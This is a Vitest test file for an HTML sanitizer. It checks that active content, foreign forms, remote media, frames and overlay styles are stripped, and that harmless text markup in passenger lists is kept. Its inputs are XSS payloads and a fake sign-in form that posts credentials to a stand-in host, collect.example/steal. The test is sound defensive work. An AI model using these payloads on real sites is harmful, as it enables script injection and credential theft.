// @vitest-environment jsdom
import { beforeAll, describe, expect, it } from 'vitest';
import { createSanitizer, escapeAll, type Sanitize } from './sanitize.ts';

/**
 * Assigned in beforeAll and shared by the cases below, except the escapeAll one, which needs no
 * window.
 */
let sanitizeHtml: Sanitize;

/** A sign-in form dressed as the application's own, posting to another host. */
const FAKE_SIGN_IN =
  '<form action="https://collect.example/steal" method="post"><p class="titre">Session expirée</p>' +
  '<input name="login" placeholder="E-mail"><input type="password" name="mdp">' +
  '<button type="submit">Se connecter</button></form><img src="https://collect.example/seen.png">Anna Lee';

describe('sanitizer', () => {
  beforeAll(() => {
    sanitizeHtml = createSanitizer(window);
  });

  it.each([
    ['<img src=x onerror="alert(1)">', ''],
    ['<script>alert(1)</script>Hello', 'Hello'],
    ['<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['<svg><g onload="alert(1)"></g></svg>', ''],
    ['<a href="tel:1" onclick="x()" target="_blank">1</a>', '<a href="tel:1">1</a>'],
  ])('removes active content from %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it.each([
    ['a sign-in form posting elsewhere', FAKE_SIGN_IN, '<p>Session expirée</p>Se connecterAnna Lee'],
    [
      'fields and buttons outside a form',
      '<input value="x"><button>OK</button><select><option>a</option></select>',
      'OKa',
    ],
    [
      'a remote image, a data image and a picture',
      '<img src="https://x.example/p.png"><img src="data:image/png;base64,AA=="><picture><source srcset="https://x.example/a.png"></picture>',
      '',
    ],
    [
      'a link to a web page and to a mail address',
      '<a href="https://x.example/login">site</a> <a href="mailto:a@b.cd">mail</a>',
      '<a>site</a> <a>mail</a>',
    ],
    [
      'a frame, an object and a video',
      '<iframe src="https://x.example"></iframe><object data="x.swf"></object><video src="v.mp4"></video>',
      '',
    ],
    [
      'styles and classes that dress markup as a screen',
      '<div style="position:fixed;inset:0" class="popup"><b>Attention</b></div>',
      '<div><b>Attention</b></div>',
    ],
    [
      'a style sheet and a base address',
      '<style>body{display:none}</style><base href="https://x.example/">Text',
      'Text',
    ],
    ['a dialling link disguising another scheme', '<a href="tel:javascript:alert(1)">z</a>', '<a>z</a>'],
  ])('leaves only text of %s', (_label, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it('keeps the text markup that passenger lists and server messages carry', () => {
    const text =
      '<p><b>M. Durand</b> <i>(VIP)</i><br><a href="tel:+33 6 12 34 56 78">+33 6 12 34 56 78</a></p>' +
      '<ul><li>Anna <em>Lee</em></li><li><strong>Ben</strong> <u>Kim</u></li></ul>' +
      '<table><tbody><tr><td colspan="2">Bagages : 3</td></tr></tbody></table>';
    expect(sanitizeHtml(text)).toBe(text);
  });

  it('without a window to parse with, lets no markup through', () => {
    expect(escapeAll('<b onclick="x()">a & b</b>')).toBe(
      '&lt;b onclick=&quot;x()&quot;&gt;a &amp; b&lt;/b&gt;',
    );
  });
});
